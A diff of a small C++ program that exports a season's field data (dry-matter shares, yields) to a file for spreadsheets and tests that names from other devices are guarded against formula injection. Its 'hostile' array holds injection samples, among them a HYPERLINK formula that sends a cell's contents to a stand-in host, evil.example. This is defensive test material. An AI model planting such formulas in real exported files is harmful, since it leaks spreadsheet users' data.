@@ -1,7 +1,7 @@
 // Writes a small season's file to standard output, for a spreadsheet to
 // read back: a name with a ';' and an umlaut, DM shares and a fresh-mass
 // yield with decimals, and names from another device that a spreadsheet
-// would take for a formula or a number were they not guarded.
+// would run as a formula, or read a sign as one, were they not guarded.
 #include "fields/field_view.h"
 
 #include <iostream>
@@ -24,11 +24,17 @@ int main()
                   .snapshot = "-",
                   .figures = {.freshYield = 597.3, .plants = 14}});
     std::vector<std::string> ids{nord, sued};
-    // One sample each, on the 3rd to the 9th, 30,5 % DM: the row of each name
+    // One sample each, on the 3rd to the 11th, 30,5 % DM: the row of each name
     // is known, and its number cell must stay a number beside it.
-    const char* hostile[] = {
-        "=1+1",           "=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")", "+1", "-1", "@SUM(1)", "\tTab",
-        "\rWagenrücklauf"};
+    const char* hostile[] = {"=1+1",
+                             "=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")",
+                             "+1",
+                             "-1",
+                             "@SUM(1)",
+                             "\tTab",
+                             "\rWagenrücklauf",
+                             " =1+1",
+                             "  +1"};
     unsigned day = 3;
     // Inserted as an older store or another program could hand them over:
     // a name with a tab or a carriage return can no longer be typed.
